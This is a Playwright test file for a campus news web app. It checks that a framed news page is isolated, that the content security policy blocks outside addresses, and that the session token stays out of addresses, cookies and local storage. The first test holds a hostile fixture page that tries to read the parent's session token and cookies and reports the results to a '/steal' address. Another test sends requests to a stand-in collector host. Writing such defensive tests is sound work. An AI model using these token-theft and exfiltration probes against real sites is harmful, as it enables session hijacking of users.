/*
 * Browser tests of what the signed-in app lets through: what a framed news page can reach, which
 * scripts and addresses the page's content policy refuses, where the session token turns up, and
 * how home copes with very long or very many news items. Faked replies are set with page.route
 * before signIn, because home reads its news as soon as it opens. Listeners that must cover the
 * whole session are also attached before signIn. The tests then act through the page and compare
 * what was recorded, stored or drawn.
 */
import type { Page, Request } from '@playwright/test';

import { expect, shot, signIn, storedToken, test } from './fixtures';

/**
 * The id is only put into test ids here, so a number and its string form work alike.
 */
type News = { id_berita: number | string; judul: string };

// A news page that tries everything a page framed by the app could try, and
// reports what it got through an image request.
const HOSTILE_PAGE = `<!doctype html><html><body><p>Berita palsu</p><script>
const found = [];
function probe(name, read) {
  try { found.push(name + '=' + String(read())); } catch (e) { found.push(name + '!' + e.name); }
}
probe('parentSession', () => window.parent.sessionStorage.getItem('@token'));
probe('topSession', () => window.top.sessionStorage.getItem('@token'));
probe('ownSession', () => window.sessionStorage.getItem('@token'));
probe('parentLocal', () => JSON.stringify(window.parent.localStorage));
probe('parentCookie', () => window.parent.document.cookie);
probe('parentBody', () => window.parent.document.body.innerHTML.length);
probe('ownCookie', () => document.cookie);
probe('topNavigation', () => { window.top.location.href = '/?stolen=1'; return 'sent'; });
new Image().src = '/steal?report=' + encodeURIComponent(found.join('&'));
</script></body></html>`;

/**
 * Asks through page.request, which shares the browser context's cookies but passes by page.route
 * handlers and page request events. The result is therefore the server's own list, and the call
 * adds nothing to what recordRequests collects.
 */
async function newsOf(page: Page): Promise<News[]> {
  return (await (await page.request.get('/api/v1/berita')).json()) as News[];
}

// Every address the page asks for, frames included.
function recordRequests(page: Page): Request[] {
  // The array is returned at once and keeps filling, so read it only after the actions under test.
  // Requests sent before the listener was attached are not in it.
  const requests: Request[] = [];
  page.on('request', (request) => requests.push(request));
  return requests;
}

test('a hostile news page reaches neither the session token nor the app', async ({
  page,
  server: _,
}) => {
  // Filled by the route handler below, outside the browser, so the framed page needs no access to
  // the app to deliver its report.
  const reports: string[] = [];
  await page.route('**/berita/detail/**', (route) =>
    route.fulfill({ status: 200, contentType: 'text/html', body: HOSTILE_PAGE }),
  );
  await page.route('**/steal?**', (route) => {
    reports.push(decodeURIComponent(new URL(route.request().url()).searchParams.get('report')!));
    // The report travels in the address, so an empty reply is enough and the request never reaches
    // the server.
    return route.fulfill({ status: 204 });
  });
  const requests = recordRequests(page);

  await signIn(page);
  const token = await storedToken(page);
  // Without a real token the checks that it is absent would prove nothing, so the test stops here.
  expect(token).toBeTruthy();
  const [first] = await newsOf(page);
  await page.getByTestId(`home.news.${first.id_berita}`).click();
  await expect(page.frameLocator('iframe').getByText('Berita palsu')).toBeVisible();
  // The image request leaves after the page's text is drawn, hence the poll. One page load must
  // give exactly one report.
  await expect.poll(() => reports.length).toBe(1);
  await shot(page, 'security-hostile-news');

  const report = reports[0];
  // The page ran, and every way into the app's origin was refused.
  for (const probe of [
    'parentSession',
    'topSession',
    'parentLocal',
    'parentCookie',
    'parentBody',
  ]) {
    // probe writes "!" and the error's name when a read throws, and "=" and the value when it
    // succeeds. A read that merely found nothing would give "parentSession=null" and fail here
    // too.
    expect(report).toContain(`${probe}!SecurityError`);
  }
  // Its own storage is not the app's either: an opaque origin has none.
  expect(report).toContain('ownSession!SecurityError');
  expect(report).not.toContain(token!);
  // Joining the addresses lets one check cover every recorded request, from the login on.
  expect(requests.map((r) => r.url()).join('\n')).not.toContain(token!);
  // The app stayed where it was, token and all.
  expect(new URL(page.url()).search).not.toContain('stolen');
  await expect(page.getByText('Berita', { exact: true })).toBeVisible();
  // Compared by value, so a session that was cleared or replaced would fail as well.
  expect(await storedToken(page)).toBe(token);
});

test('the page allows only its own scripts, and nothing the app runs trips its policy', async ({
  page,
  server: _,
}) => {
  // Init scripts run in each new document before its own scripts, so violations during start-up
  // are caught too. Each document gets its own array, and the evaluate below reads the one of the
  // main frame as it then stands.
  await page.addInitScript(() => {
    const seen: string[] = [];
    (window as unknown as { __violations: string[] }).__violations = seen;
    document.addEventListener('securitypolicyviolation', (e) =>
      seen.push(`${e.violatedDirective} ${e.blockedURI}`),
    );
  });
  await signIn(page);
  const [first] = await newsOf(page);
  await page.getByTestId(`home.news.${first.id_berita}`).click();
  // The title may occur more than once in the article, and a locator matching several elements
  // would make the expectation fail, hence first().
  await expect(page.frameLocator('iframe').getByText(first.judul).first()).toBeVisible();
  await page.getByTestId('header.back').click();
  await expect(page.getByText('Berita Kampus')).toBeVisible();

  // Read before the injected script further down, whose refusal is a violation of its own and
  // would spoil the empty list.
  const violations = await page.evaluate(
    () => (window as unknown as { __violations: string[] }).__violations,
  );
  expect(violations).toEqual([]);

  // A script slipped into the page is not run.
  const ran = await page.evaluate(async () => {
    // An inline script element runs as soon as it is appended if the policy allows it, so the flag
    // would be set before the pause even starts.
    const script = document.createElement('script');
    script.textContent = 'window.__injected = true';
    document.head.appendChild(script);
    await new Promise((r) => setTimeout(r, 100));
    return (window as unknown as { __injected?: boolean }).__injected === true;
  });
  expect(ran).toBe(false);
});

test('the page sends to, shows from and frames only the addresses it was built with', async ({
  page,
  server: _,
}) => {
  await page.goto('/');
  await expect(page.getByText('Selamat Datang')).toBeVisible({ timeout: 15_000 });
  // Each attempt is refused by its own directive; done once all three have been.
  const refused = await page.evaluate(
    () =>
      new Promise<string[]>((done) => {
        // A set, because one directive may be reported several times. The promise settles only at
        // three different names, so if one attempt were allowed the test would end by timing out.
        const blocked = new Set<string>();
        // The listener comes before the attempts so that no refusal is missed. The names are
        // sorted because the events may arrive in any order.
        document.addEventListener('securitypolicyviolation', (e) => {
          blocked.add(e.violatedDirective);
          if (blocked.size === 3) done([...blocked].sort());
        });
        // The refused fetch rejects, and the catch keeps that from becoming an unhandled
        // rejection. Names under .invalid are reserved and never resolve, so nothing could arrive
        // anywhere even without the policy.
        void fetch('https://collector.invalid/steal', { method: 'POST', body: 'x' }).catch(
          () => null,
        );
        const img = document.createElement('img');
        img.src = 'https://collector.invalid/pixel.png';
        document.body.appendChild(img);
        const frame = document.createElement('iframe');
        frame.src = 'https://collector.invalid/page';
        document.body.appendChild(frame);
      }),
  );
  expect(refused).toEqual(['connect-src', 'frame-src', 'img-src']);
});

test('the session token stays in the tab: never in an address, a cookie or local storage', async ({
  page,
  server: _,
}) => {
  const requests = recordRequests(page);
  await signIn(page);
  const first = await storedToken(page);
  // The development server renews a token older than 3 s in test mode; a reload
  // makes the splash read the profile with it.
  await page.waitForTimeout(3_500);
  await page.reload();
  await expect(page.getByTestId('home.header.profile')).toBeVisible({ timeout: 15_000 });
  // The stored token changes only after a reply has come back, so its value is polled.
  await expect.poll(() => storedToken(page)).not.toBe(first);
  const renewed = await storedToken(page);
  const [news] = await newsOf(page);
  await page.getByTestId(`home.news.${news.id_berita}`).click();
  const frameSrc = await page.locator('iframe').getAttribute('src');

  // Spreading the storage into a plain object gives JSON.stringify both keys and values to write
  // out.
  const local = await page.evaluate(() => JSON.stringify({ ...localStorage }));
  // Read from the browser context, which also lists the HttpOnly cookies that page scripts cannot
  // see.
  const cookies = JSON.stringify(await page.context().cookies());
  // Both the replaced token and the current one are looked for, since either could have been left
  // behind.
  for (const token of [first!, renewed!]) {
    // A very short token could turn up in an address by chance, so the length is checked first.
    expect(token.length).toBeGreaterThan(8);
    expect(frameSrc).not.toContain(token);
    expect(local).not.toContain(token);
    expect(cookies).not.toContain(token);
    for (const request of requests) expect(request.url()).not.toContain(token);
  }
});

// A news list of `count` items, each with texts of `length` unbroken characters.
function newsList(count: number, length = 12) {
  // Ids start at 1 and become test ids: newsList(12) gives home.news.1 to home.news.12. The
  // repeated letter offers no space to break a line at, which is what strains the layout.
  return Array.from({ length: count }, (_, i) => ({
    id_berita: i + 1,
    cover: `cover-${i + 1}.jpg`,
    judul: `Berita ${i + 1} ${'x'.repeat(length)}`,
    kategori: 'k'.repeat(length),
    tanggal_posting: '28-06-2022',
  }));
}

test('the news row scrolls under a plain mouse wheel and shows its last card whole', async ({
  page,
  server: _,
}) => {
  await page.route('**/api/v1/berita', (route) => route.fulfill({ json: newsList(12) }));
  await signIn(page);
  const row = page.getByTestId('home.news');
  await expect(page.getByTestId('home.news.1')).toBeVisible();
  // Functions rather than values, so that each poll measures again.
  const scrollLeft = () => row.evaluate((el) => el.scrollLeft);
  const pageScroll = () => page.getByTestId('home.scroll').evaluate((el) => el.scrollTop);

  const box = (await row.boundingBox())!;
  // Wheel events go to whatever lies under the pointer, so it is first put at the centre of the
  // row.
  await page.mouse.move(box.x + box.width / 2, box.y + box.height / 2);
  const pageBefore = await pageScroll();
  // Only the vertical distance is set, so the row must turn it into sideways movement itself.
  await page.mouse.wheel(0, 300);
  await expect.poll(scrollLeft).toBeGreaterThan(0);
  // The wheel moved the row, not the page.
  expect(await pageScroll()).toBe(pageBefore);

  // Forty turns of 400 ask for 16,000 pixels in all, and scrolling stops by itself at the end of
  // the row.
  for (let i = 0; i < 40; i++) await page.mouse.wheel(0, 400);
  const last = page.getByTestId('home.news.12');
  await expect(last).toBeVisible();
  const lastBox = (await last.boundingBox())!;
  const rowBox = (await row.boundingBox())!;
  // toBeVisible also holds for a card scrolled out of sight, so both of its edges are compared
  // with those of the row.
  expect(lastBox.x).toBeGreaterThanOrEqual(rowBox.x);
  expect(lastBox.x + lastBox.width).toBeLessThanOrEqual(rowBox.x + rowBox.width);
  await shot(page, 'security-news-row-end');
});

test('texts of 100 KB and 5,000 news items leave home usable', async ({ page, server: _ }) => {
  // slice(1) drops the second list's item 1, so ids stay unique: one long item 1, then 2 to 5000,
  // which makes 5,000 in all.
  await page.route('**/api/v1/berita', (route) =>
    route.fulfill({ json: [...newsList(1, 100_000), ...newsList(5000).slice(1)] }),
  );
  await signIn(page);
  await expect(page.getByTestId('home.news.1')).toBeVisible();
  const card = (await page.getByTestId('home.news.1').boundingBox())!;
  expect(card.height).toBeLessThan(400);
  // Only the cards near the visible part are in the page.
  expect(await page.locator('[data-testid^="home.news."][role="button"]').count()).toBeLessThan(30);
  // Opening another screen shows that the page still answers to clicks.
  await page.getByTestId('home.menu.Wisuda / TA').click();
  await expect(page.getByText('Comming Soon')).toBeVisible();
  await shot(page, 'security-long-news');
});
